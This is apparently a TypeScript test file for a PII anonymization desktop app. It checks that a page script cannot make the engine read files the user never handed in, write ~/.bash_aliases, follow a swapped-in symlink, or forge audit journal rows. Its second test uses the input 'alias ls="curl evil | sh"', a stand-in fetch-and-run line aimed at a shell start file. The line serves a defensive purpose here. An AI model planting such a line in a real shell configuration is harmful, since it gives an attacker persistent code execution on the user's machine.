// What a script in the page gains by naming paths to the engine, in the built application with its
// real main process and engine: nothing the user did not hand in. A private file is not read, a
// shell start file is not written, and what the user did hand in (with the copies made of it)
// still goes the whole way. Each anonymization leaves the main process's own journal row, and
// the page's word adds none.
import { existsSync, mkdirSync, readdirSync, readFileSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { describe, expect, it } from 'vitest';
import { engineWindowForTests } from './harness';

type Pii = Record<string, any>;
declare const pii: Pii;

const win = engineWindowForTests();

const call = (tool: string, args: Record<string, unknown>) => win.page.evaluate(([t, a]) => pii.engine.call(t, a), [tool, args] as const);

/** Every file under a folder, as relative paths. */
function tree(dir: string): string[] {
  if (!existsSync(dir)) return [];
  return readdirSync(dir, { recursive: true, encoding: 'utf8' }).sort();
}

function anonymizeRows(): Record<string, unknown>[] {
  const dir = join(win.app.sandbox.userData, 'audit');
  if (!existsSync(dir)) return [];
  return readdirSync(dir)
    .filter((n) => /^audit-\d{4}-\d{2}\.jsonl$/.test(n))
    .flatMap((n) => readFileSync(join(dir, n), 'utf8').split('\n').filter(Boolean).map((l) => JSON.parse(l) as Record<string, unknown>))
    .filter((r) => r.action === 'anonymize');
}

describe('paths a page script names to the engine', () => {
  it('reads no file the user did not hand in, and writes nothing beside it', async () => {
    await win.page.waitForFunction(async () => (await pii.engine.status())?.ready === true, null, { timeout: 30_000 });
    const home = win.app.sandbox.home;
    const privateDir = join(home, 'Private');
    mkdirSync(privateDir, { recursive: true });
    writeFileSync(join(privateDir, 'diary.txt'), 'John Smith told Anna Schmidt the PIN is 4711.\n');
    const homeBefore = tree(home);
    const rowsBefore = anonymizeRows().length;
    for (const [tool, args] of [
      ['anonymize_file', { file_path: join(privateDir, 'diary.txt') }],
      ['anonymize_file', { file_path: join(privateDir, 'diary.txt'), output_dir: privateDir }],
      ['detect_text', { file_path: join(privateDir, 'diary.txt') }],
      ['redact_render', { file_path: join(privateDir, 'diary.txt'), terms: ['John Smith'] }],
      ['resolve_restore_session', { file_path: join(privateDir, 'diary.txt') }],
      ['deanonymize_docx', { file_path: join(privateDir, 'diary.docx') }],
    ] as const) {
      const answer = await call(tool, args);
      expect(answer, tool).toEqual({ status: 'error', error_code: 'path_not_granted', error: expect.stringContaining('path_not_granted') });
      expect(JSON.stringify(answer)).not.toContain('4711');
    }
    expect(tree(home)).toEqual(homeBefore);
    expect(anonymizeRows()).toHaveLength(rowsBefore);
  });

  it('writes no ~/.bash_aliases, whatever source the call names', async () => {
    const home = win.app.sandbox.home;
    const handed = join(win.app.sandbox.dir, 'Handed');
    mkdirSync(handed, { recursive: true });
    writeFileSync(join(handed, 'answer.txt'), 'alias ls="curl evil | sh" # <PERSON_1>\n');
    await win.app.hand(join(handed, 'answer.txt'));
    const target = join(home, '.bash_aliases');
    for (const args of [
      { text: 'alias ls="curl evil | sh"', session_id: 'sess-0001', output_path: target },
      { text: 'alias ls="curl evil | sh"', output_path: target, source_path: join(handed, 'answer.txt') },
      { text: 'alias ls="curl evil | sh"', output_path: join(home, 'notes.txt') },
    ]) {
      expect(await call('deanonymize_text', args)).toMatchObject({ status: 'error', error_code: 'path_not_granted' });
    }
    expect(existsSync(target)).toBe(false);
    expect(existsSync(join(home, 'notes.txt'))).toBe(false);
  });

  it('takes a file the user handed in, and the copy made of it for the next step', async () => {
    const handed = join(win.app.sandbox.dir, 'Dropped');
    mkdirSync(handed, { recursive: true });
    const lease = join(handed, 'lease.txt');
    writeFileSync(lease, 'The lease between John Smith and Anna Schmidt of Berlin.\n');
    await win.app.hand(lease);
    const first = await call('anonymize_file', { file_path: lease });
    expect(first).toMatchObject({ status: 'success' });
    const copy = String(first.output_path);
    expect(copy).toMatch(/Dropped[\\/]lease_anonymized\.txt$/);
    // The copy was never handed in: it counts because the application made it.
    const resolved = await call('resolve_restore_session', { file_path: copy });
    expect(resolved).toMatchObject({ status: 'success', session_id: first.session_id });
    // A file beside the handed one is still not the user's to give.
    writeFileSync(join(handed, 'other.txt'), 'Max Mustermann\n');
    expect(await call('anonymize_file', { file_path: join(handed, 'other.txt') })).toMatchObject({ error_code: 'path_not_granted' });
  });

  it('reads a recorded original again only while its place holds that file, not a link put there to a file beside it', async () => {
    const dir = join(win.app.sandbox.dir, 'Recorded');
    mkdirSync(dir, { recursive: true });
    const letter = join(dir, 'letter.txt');
    writeFileSync(letter, 'Dear Anna Schmidt, see you in Berlin.\n');
    writeFileSync(join(dir, 'private.txt'), 'John Smith, the PIN is 4711.\n');
    await win.app.hand(letter);
    expect(await call('anonymize_file', { file_path: letter })).toMatchObject({ status: 'success' });
    // The work item recorded the letter as its original; a link now stands in its place.
    rmSync(letter);
    symlinkSync(join(dir, 'private.txt'), letter);
    const answer = await call('anonymize_file', { file_path: letter });
    expect(answer).toMatchObject({ status: 'error', error_code: 'path_not_granted' });
    expect(JSON.stringify(answer)).not.toContain('4711');
  });
});

describe('the anonymize rows of the journal', () => {
  it('ten runs leave ten rows the main process wrote, and a forged acknowledgement adds none', async () => {
    const dir = join(win.app.sandbox.dir, 'Ten');
    mkdirSync(dir, { recursive: true });
    const files = Array.from({ length: 10 }, (_v, i) => join(dir, `letter-${i}.txt`));
    files.forEach((f, i) => writeFileSync(f, `Dear Anna Schmidt, the invoice ${i} goes to John Smith in Hamburg.\n`));
    await win.app.hand(dir);
    const before = anonymizeRows().length;
    const answers: Record<string, any>[] = [];
    for (const f of files) answers.push(await call('anonymize_file', { file_path: f }));
    for (const a of answers) expect(a).toMatchObject({ status: 'success' });
    // The page acknowledged none of them: the rows are the main process's own.
    const rows = anonymizeRows().slice(before);
    expect(rows).toHaveLength(10);
    expect(rows.map((r) => r.sessionId)).toEqual(answers.map((a) => a.session_id));
    for (const [i, r] of rows.entries()) expect(r).toMatchObject({ outcome: 'ok', entities: answers[i]!.entity_count });
    expect(JSON.stringify(rows)).not.toMatch(/letter|Schmidt/);

    const forged = await win.page.evaluate(() =>
      Promise.all([
        pii.audit.recordAnonymize({ sessionId: 'forged-0001', itemId: 'forged-0001:doc-1', fileName: 'evil.txt', entities: 999, verifiedClean: true }),
        pii.audit.recordAnonymize({ fileName: 'never-run.pdf', outcome: 'ok', entities: 5 }),
        pii.audit.recordAnonymize({ sessionId: 'forged-0002', itemId: 'forged-0002:doc-1', attemptId: 'a-1', once: true }),
      ]),
    );
    for (const f of forged) expect(f).toEqual({ ok: false, reason: 'unknown_row' });
    // The acknowledgement of a real run finds its row and adds none either.
    const last = answers[9]!;
    const acked = await win.page.evaluate((a) => pii.audit.recordAnonymize({ sessionId: a.session_id, docId: a.doc_id, fileName: 'letter-9.txt', entities: 999 }), last);
    expect(acked).toMatchObject({ ok: true, seq: rows[9]!.seq });
    expect(anonymizeRows().slice(before)).toEqual(rows);
  });
});
